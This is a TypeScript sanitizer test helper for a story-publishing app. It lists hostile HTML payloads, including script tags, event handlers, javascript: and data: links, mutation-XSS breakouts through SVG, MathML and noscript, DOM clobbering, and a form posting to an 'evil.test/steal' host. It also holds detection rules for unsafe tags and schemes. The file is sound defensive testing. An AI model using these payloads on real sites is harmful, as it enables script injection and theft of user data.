/**
 * Hostile story markup and the checks that it stays harmless once inserted:
 * every payload would set `__pwned` on the page's window if it ran.
 */
import { isEmbedAddress } from '../../../src/app/helpers/Sanitizer';

/** The window scripts in the test document run in (the test's own globals are Node's). */
function pageWindow(): Window & { __pwned?: unknown } {
  // The test environment offers its window as a jsdom property on globalThis. A payload that ran
  // leaves its mark there, so looking at globalThis itself would miss it.
  return (globalThis as unknown as { jsdom: { window: Window & { __pwned?: unknown } } }).jsdom.window;
}

/**
 * Contains no blank, quote or closing bracket, so the same text fits a script body, a quoted
 * attribute and an unquoted one. The frame payloads set the mark on parent instead.
 */
const SET = 'window.__pwned=1';

/** name, markup, words that must survive. */
export const hostileStories: Array<[string, string, string[]]> = [
  ['a script element', `<p>Council meets</p><script>${SET}</script>`, ['Council meets']],
  ['a script with a source', `<p>Council</p><script src="https://evil.test/x.js"></script>`, ['Council']],
  ['event attributes', `<p onclick="${SET}" onmouseover="${SET}">Tap here</p><img src="x" onerror="${SET}" onload="${SET}">`, ['Tap here']],
  ['an event attribute in capitals', `<div ONCLICK="${SET}">Loud</div>`, ['Loud']],
  ['focus tricks', `<a href="#" autofocus onfocus="${SET}">Focus</a><details open ontoggle="${SET}">Open</details>`, ['Focus', 'Open']],
  ['a javascript link', `<a href="javascript:${SET}">Read more</a>`, ['Read more']],
  ['a javascript link with hidden blanks', `<a href=" jav&#x09;ascript:${SET}">Hidden</a><a href="JaVaScRiPt:${SET}">Mixed</a>`, ['Hidden', 'Mixed']],
  ['a vbscript link', `<a href="vbscript:msgbox(1)">Old</a>`, ['Old']],
  ['a data link', `<a href="data:text/html,<script>${SET}</script>">Data</a>`, ['Data']],
  ['a data image', `<p>Pic</p><img src="data:image/svg+xml,<svg onload='${SET}'/>">`, ['Pic']],
  ['srcdoc on an embed frame', `<iframe src="https://www.youtube.com/embed/a" srcdoc="<script>parent.__pwned=1</script>"></iframe><p>Video</p>`, ['Video']],
  ['a foreign frame', `<iframe src="https://evil.test/"></iframe><p>Below</p>`, ['Below']],
  ['an http frame from an embed host', `<iframe src="http://www.youtube.com/embed/a"></iframe><p>Plain</p>`, ['Plain']],
  ['a javascript frame', `<iframe src="javascript:parent.__pwned=1"></iframe><p>Frame</p>`, ['Frame']],
  ['an svg with a script', `<p>Before</p><svg><script>${SET}</script><a xlink:href="javascript:${SET}"><text>svg</text></a></svg><p>After</p>`, ['Before', 'After']],
  ['an svg onload', `<p>Chart</p><svg onload="${SET}"><animate onbegin="${SET}" attributeName="x" dur="1s"/></svg>`, ['Chart']],
  ['a mathml link', `<p>Sum</p><math><mi xlink:href="javascript:${SET}">x</mi><maction actiontype="statusline#http://evil.test">y</maction></math>`, ['Sum']],
  ['a form with an action', `<form action="https://evil.test/steal"><input name="q" value="v"><button formaction="javascript:${SET}">Send</button></form><p>Poll</p>`, ['Send', 'Poll']],
  ['a base element', `<base href="https://evil.test/"><p>Base</p><a href="story/2">Relative</a>`, ['Base', 'Relative']],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>Stay</p>`, ['Stay']],
  ['a style sheet and a link', `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/a.css"><p style="position:fixed">Styled</p>`, ['Styled']],
  ['plug-in objects', `<object data="javascript:${SET}"></object><embed src="javascript:${SET}"><applet code="x"></applet><p>Objects</p>`, ['Objects']],
  ['clobbering names', `<img name="DFPPlugin" src="a.png"><form id="cordova"></form><a id="location" href="https://evil.test/">Clobber</a>`, ['Clobber']],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${SET}>">Quiet</p></noscript>`, []],
  ['svg and style breakout', `<svg></p><style><a id="</style><img src=1 onerror=${SET}>">`, []],
  ['math, table and style breakout', `<math><mtext><table><mglyph><style><img src=x onerror=${SET}>`, []],
  ['nested forms with mathml', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${SET}>`, []],
  ['template contents', `<template><img src=x onerror="${SET}"></template><p>Template</p>`, ['Template']],
  ['a comment breakout', `<!--<img src="--><img src=x onerror=${SET}//">--><p>Note</p>`, ['Note']],
  ['an attribute breakout', `<a title="&quot;><img src=x onerror=${SET}>">Quote</a>`, ['Quote']],
  ['a link target', `<a href="https://paper.test/" target="_top">Top</a>`, ['Top']],
];

/**
 * Covers the handlers used in the payloads, among them toggle for the details element and begin
 * for the svg animation.
 */
const EVENTS = ['click', 'dblclick', 'mouseover', 'pointerdown', 'focus', 'blur', 'load', 'error', 'toggle', 'animationstart', 'input', 'submit', 'begin'];

/** Fires the events a payload could wait for on every element of the root. */
export function provokeEverything(root: Element): void {
  // querySelectorAll answers descendants only, so the root is put in front of them.
  for (const el of [root, ...root.querySelectorAll('*')]) {
    // Handlers run before dispatchEvent returns, so the mark can be read straight after the loop.
    // Bubbling is not needed, since ancestors within the root get events of their own.
    for (const name of EVENTS) el.dispatchEvent(new Event(name, { bubbles: false }));
  }
}

// Both functions fetch the window when they are called, not when this object is made. Comparing
// with undefined means that even a mark of 0 or false would count as having run.
provokeEverything.flag = () => ({
  payloadRan: () => pageWindow().__pwned !== undefined,
  reset: () => void delete pageWindow().__pwned,
});

/**
 * Puts the markup in with `insert`, fires every event a payload could wait
 * for on what came in, and answers what came in, whether a payload ran and
 * whether the page's address or base moved.
 */
export function provokeInserted(insert: () => Element): { holder: Element; ran: boolean; moved: boolean } {
  const { payloadRan, reset } = provokeEverything.flag();
  // Must come before the insertion: a mark left by an earlier payload would be blamed on this one,
  // and a reset made afterwards would wipe out a payload that ran while being inserted.
  reset();
  const before = window.location.href;
  const holder = insert();
  provokeEverything(holder);
  // In a document without a base element, baseURI equals the page's address. A base element that
  // slipped through with another address would make the two differ, even though the page itself
  // had not moved.
  return { holder, ran: payloadRan(), moved: window.location.href !== before || document.baseURI !== before };
}

/**
 * The names are matched as a selector against elements that really exist in the tree, so the same
 * words inside text are not reported.
 */
const DANGEROUS_TAGS = 'script, style, base, form, input, button, object, embed, applet, meta, link, frame, frameset, svg, math, template, noscript';
/** Relative, or one of the schemes a story may use. */
function isAllowedAddress(value: string): boolean {
  // A value with no scheme, such as story/2 or a lone #, counts as relative and passes. With a
  // scheme it must be one of the four listed, in any case: tel:123 passes, while data:text/html
  // does not.
  return !/^[a-z][a-z0-9+.-]*:/i.test(value) || /^(?:https?|mailto|tel):/i.test(value);
}

/** What is still unsafe below the root; empty when nothing is. */
export function unsafeFindings(root: Element, embedHosts: readonly string[]): string[] {
  // One element can add several findings. An svg, for example, is reported both by its name and by
  // its namespace.
  const found: string[] = [];
  // The root is the caller's own holder and is not examined itself.
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (el.matches(DANGEROUS_TAGS)) found.push(`element ${tag}`);
    // Catches the children of svg and math too, such as animate or mi, which the list of tags does
    // not name.
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`foreign element ${tag}`);
    if (tag === 'iframe' && !isEmbedAddress(el.getAttribute('src'), embedHosts)) found.push(`frame ${el.getAttribute('src')}`);
    // Blanks and control characters are taken out of the value before its scheme is read, because
    // browsers drop tabs and line breaks inside an address. Otherwise "jav", a tab and "ascript:"
    // would not be recognised as a scheme and would pass as relative.
    for (const attr of el.attributes) {
      // eslint-disable-next-line no-control-regex
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '');
      if (/^on/i.test(attr.name)) found.push(`event attribute ${attr.name} on ${tag}`);
      if (['style', 'srcdoc', 'target', 'action', 'formaction'].includes(attr.name)) found.push(`attribute ${attr.name} on ${tag}`);
      // The check uses the value without blanks, but the finding quotes the attribute as it was
      // written, which helps to trace it to its payload.
      if (['href', 'src', 'data', 'poster', 'xlink:href'].includes(attr.name) && !isAllowedAddress(value)) found.push(`address ${attr.name}=${attr.value} on ${tag}`);
      // Browsers expose elements with an id or name as properties of the window or document. The
      // prefix keeps a story's form called cordova from being taken for the app's own global.
      if ((attr.name === 'id' || attr.name === 'name') && !attr.value.startsWith('user-content-')) found.push(`${attr.name}=${attr.value}`);
    }
  }
  return found;
}
